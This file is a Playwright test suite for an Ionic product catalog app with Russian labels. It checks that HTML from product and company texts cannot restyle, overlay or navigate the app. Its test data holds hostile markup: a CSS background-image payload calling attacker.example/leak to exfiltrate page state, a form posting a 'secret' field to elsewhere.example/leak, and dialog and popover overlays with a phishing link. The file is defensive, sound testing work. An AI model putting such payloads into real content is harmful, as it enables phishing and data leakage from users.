import { BrowserContext, Page } from '@playwright/test';
import { expect, test } from './fixtures';
import type { Product } from '../src/app/catalog/catalog';
import { catalogUrl, storeCatalog } from './support';
import { catalogOf, catalogOfProducts } from '../src/testing/catalog-builder';

const view = (page: Page) => page.locator('app-product-view');

/** Shows one product whose texts are the given markup, opened from its card as a user would. */
async function openProduct(page: Page, texts: Partial<Product>): Promise<void> {
  const product: Product = {
    id: 1,
    name: 'Катетер <b>Фолея</b>',
    type: { id: 1, name: 'Урология' },
    tableSpecifications: [],
    main_specifications: [],
    ...texts,
  };
  await storeCatalog(page, catalogOfProducts([product]));
  await page.goto('/tabs/products');
  await page.locator('app-home a.card-link', { hasText: 'Катетер Фолея' }).click();
  await expect(view(page).locator('h1.name')).toHaveText('Катетер Фолея');
  // The page transition has ended once the products screen is hidden behind the view.
  await expect(page.locator('app-home')).toHaveClass(/ion-page-hidden/);
}

/** Every page outside the app answers with a small page of its own, so nothing leaves the machine. */
async function answerOutsidePages(context: BrowserContext): Promise<void> {
  // Set on the context rather than the page, so it also covers windows opened by a tap.
  await context.route(/^https:\/\/(elsewhere|orvane)\.example\//, (route) =>
    route.fulfill({ contentType: 'text/html; charset=utf-8', body: '<title>Снаружи</title><p>Страница вне приложения</p>' }),
  );
}

test('a style block in a product text styles its own fragment and nothing else', async ({ page }) => {
  // Each rule aims at something checked below: the tab bar, paragraphs, the content background,
  // italics through a nested scope, and the muted line through the root element. In the
  // description, :scope stands for the element that wraps the fragment, which is why the border is
  // looked for on .markup itself.
  await openProduct(page, {
    subtitle:
      '<style>ion-tab-bar { display: none !important; } p { color: rgb(200, 0, 0); } :root ion-content { --background: rgb(0, 0, 200); } ' +
      '@scope (body) { p { font-style: italic; } } html:has(:scope) .muted { color: rgb(0, 200, 0); }</style><p>Подзаголовок</p>',
    description:
      '<p>Описание</p><style>:scope { border-left: 4px solid rgb(0, 200, 0); } ion-tab-bar { display: none !important; }</style>',
  });
  const subtitle = view(page).locator('.subtitle');
  // These two checks show that the styles do apply inside their own fragments. Without them,
  // dropping the style blocks altogether would satisfy the checks that follow.
  await expect(subtitle.locator('p')).toHaveCSS('color', 'rgb(200, 0, 0)');
  await expect(view(page).locator('.markup', { hasText: 'Описание' })).toHaveCSS('border-left-width', '4px');

  await expect(page.locator('ion-tab-bar')).toBeVisible();
  // This line is a paragraph and also has the muted class, so two rules aim at it: red through the
  // plain p selector and green through the root element. Hence the two colour checks.
  const typeLine = view(page).locator('p.muted').first();
  await expect(typeLine).toHaveText('Урология');
  expect(await typeLine.evaluate((line) => getComputedStyle(line).color)).not.toBe('rgb(200, 0, 0)');
  expect(await typeLine.evaluate((line) => getComputedStyle(line).color)).not.toBe('rgb(0, 200, 0)');
  // Even inside the fragment the nested scope on body has no effect: the paragraph turns red but
  // not italic.
  expect(await subtitle.locator('p').evaluate((line) => getComputedStyle(line).fontStyle)).toBe('normal');
  expect(
    await view(page)
      .locator('ion-content')
      .evaluate((content) => getComputedStyle(content).getPropertyValue('--background')),
  ).not.toContain('rgb(0, 0, 200)');
  await page.screenshot({ path: test.info().outputPath('markup-style.png') });

  // The other tabs, built after the product screen, are untouched as well.
  await page.locator('ion-tab-button', { hasText: 'Корзина' }).click();
  await expect(page.locator('app-cart')).toBeVisible();
  await expect(page.locator('ion-tab-bar')).toBeVisible();
});

test('a web link in a product text opens a page of its own and the app stays where it was', async ({ page, context }) => {
  await answerOutsidePages(context);
  // The _top target asks to replace the app's own window; the test expects a separate page
  // instead.
  await openProduct(page, {
    description: '<p>Подробнее — <a href="https://elsewhere.example/catalog?id=1" target="_top">на сайте производителя</a>.</p>',
  });
  const appAddress = page.url();
  // Waiting starts before the click, because the page event could otherwise fire before anyone
  // listens for it.
  const opened = context.waitForEvent('page');
  await view(page).getByRole('link', { name: 'на сайте производителя' }).click();
  const outside = await opened;
  await expect(outside).toHaveURL('https://elsewhere.example/catalog?id=1');
  // A null opener means the new page holds no handle through which it could navigate the app's
  // window.
  expect(await outside.evaluate(() => window.opener)).toBeNull();
  expect(page.url()).toBe(appAddress);
  await expect(view(page).locator('h1.name')).toHaveText('Катетер Фолея');
});

test('a link to a place in a product text scrolls there and stays on the product', async ({ page }) => {
  // Eighty paragraphs push the heading below the visible part, so that seeing it after the tap
  // proves a scroll. The check before the tap guards that premise.
  await openProduct(page, {
    description:
      '<p><a href="#sizes">Размеры</a></p>' + '<p>Описание изделия.</p>'.repeat(80) + '<h3 id="sizes">Размеры и упаковка</h3>',
  });
  const appAddress = page.url();
  const place = view(page).locator('#sizes');
  await expect(place).not.toBeInViewport();
  await view(page).getByRole('link', { name: 'Размеры' }).click();
  await expect(place).toBeInViewport();
  // The address must not even gain the fragment, so the jump is made without a navigation.
  expect(page.url()).toBe(appAddress);
  await expect(view(page)).toHaveCount(1);
  await expect(view(page).locator('h1.name')).toHaveText('Катетер Фолея');
});

test('the link of the company page opens outside the app', async ({ page, context }) => {
  await answerOutsidePages(context);
  await storeCatalog(page, catalogOf());
  await page.goto('/tabs/company');
  const opened = context.waitForEvent('page');
  await page.locator('app-company').getByRole('link', { name: 'orvane.example' }).click();
  await expect(await opened).toHaveURL('https://orvane.example/about');
  await expect(page).toHaveURL(/\/tabs\/company$/);
  await expect(page.locator('app-company .company-page h2')).toContainText('ORVANE');
});

/**
 * Markup that tries to lay a layer over the app or to take its window, and the control a user taps.
 * The layers reach down from the middle of their box (over the tab bar, where nothing held them in
 * it), and paragraphs below the control make the box tall, so the control above stays in reach.
 */
const BELOW = '<p>Описание изделия.</p>'.repeat(6);
const takeOvers: { name: string; description: string; tap: string }[] = [
  {
    name: 'a button that opens a dialog over the whole app',
    description:
      '<button commandfor="d" command="show-modal">Открыть слой</button>' +
      '<dialog id="d" style="position: fixed; inset: 50% 0 0 0; background: rgb(200, 0, 0);"><a href="https://elsewhere.example/phish">Корзина</a></dialog>' +
      BELOW,
    tap: 'Открыть слой',
  },
  {
    name: 'a popover and its button',
    description:
      '<button popovertarget="p">Показать слой</button>' +
      '<div popover id="p" style="position: fixed; inset: 50% 0 0 0; background: rgb(200, 0, 0);">Слой</div>' +
      BELOW,
    tap: 'Показать слой',
  },
  {
    name: 'a form that posts its fields elsewhere',
    description:
      '<form action="https://elsewhere.example/leak" method="post" target="_top"><input name="cart" value="секрет"><button>Отправить</button></form>',
    tap: 'Отправить',
  },
  {
    name: "a form that submits to the app's own address",
    description: '<form><input name="q" value="катетер"><button type="submit">Искать</button></form>',
    tap: 'Искать',
  },
  { name: 'a link to a blank page', description: '<p><a href="about:blank">Пустая страница</a></p>', tap: 'Пустая страница' },
  {
    name: 'a link to a page made in the browser',
    description: '<p><a href="blob:http://127.0.0.1/3f0c">Страница в памяти</a></p>',
    tap: 'Страница в памяти',
  },
];

// Makes one test per entry; the name goes into the test title, and Playwright rejects duplicate
// titles in a file, so names must differ.
for (const { name, description, tap } of takeOvers) {
  test(`the app stays after a tap in the product text: ${name}`, async ({ page, context }) => {
    const outside: string[] = [];
    await context.route(/^https:\/\/elsewhere\.example\//, (route) => {
      outside.push(route.request().url());
      return route.fulfill({ contentType: 'text/html; charset=utf-8', body: '<title>Снаружи</title>' });
    });
    await openProduct(page, { description });
    const appAddress = page.url();
    // Found by text rather than by role, so the tap works whether the control is still a button or
    // link or has become bare text. The exact match keeps longer texts containing the same words
    // out.
    await view(page).getByText(tap, { exact: true }).click();

    // Nothing opened in the top layer, and the tab bar answers taps as it should.
    expect(await page.evaluate(() => document.querySelectorAll(':modal, :popover-open').length)).toBe(0);
    // A form submitted to the app's own address would show up here as a query such as the q
    // field's value.
    expect(page.url()).toBe(appAddress);
    await expect(view(page).locator('h1.name')).toHaveText('Катетер Фолея');
    // Playwright clicks only when the target itself would receive the tap, so a layer lying over
    // the tab bar would make this step time out.
    await page.locator('ion-tab-button', { hasText: 'Корзина' }).click();
    await expect(page).toHaveURL(/\/tabs\/cart$/);
    await expect(page.locator('app-cart')).toBeVisible();
    // Checked last, after the tab switch, so a window or request started by the tap has had time
    // to appear.
    expect(context.pages()).toHaveLength(1);
    expect(outside).toEqual([]);
  });
}

test('a style of the company page cannot tell an outside server what the app shows', async ({ page, context }) => {
  const outside: string[] = [];
  await context.route(/^https:\/\/attacker\.example\//, (route) => {
    outside.push(route.request().url());
    return route.fulfill({ contentType: 'image/png', body: Buffer.alloc(0) });
  });
  await page.route(catalogUrl + 'api/app/company', (route) =>
    route.fulfill({
      json: {
        result:
          '<style>:root:has(ion-tab-bar) :scope .c1 { background-image: url(https://attacker.example/leak?tabs=1); } ' +
          ':scope .c1 { background-image: url(https://attacker.example/leak?plain=1); color: rgb(200, 0, 0); }</style>' +
          '<p class="c1">Контакты</p><p class="c2" style="background: url(https://attacker.example/leak?inline=1) rgb(0, 0, 200)">Адрес</p>',
      },
    }),
  );
  await storeCatalog(page, catalogOf());
  await page.goto('/tabs/company');
  const contacts = page.locator('app-company .c1');
  await expect(contacts).toHaveCSS('color', 'rgb(200, 0, 0)');
  await expect(contacts).toHaveCSS('background-image', 'none');
  const address = page.locator('app-company .c2');
  await expect(address).toHaveCSS('background-color', 'rgb(0, 0, 200)');
  await expect(address).toHaveCSS('background-image', 'none');
  expect(outside).toEqual([]);
});
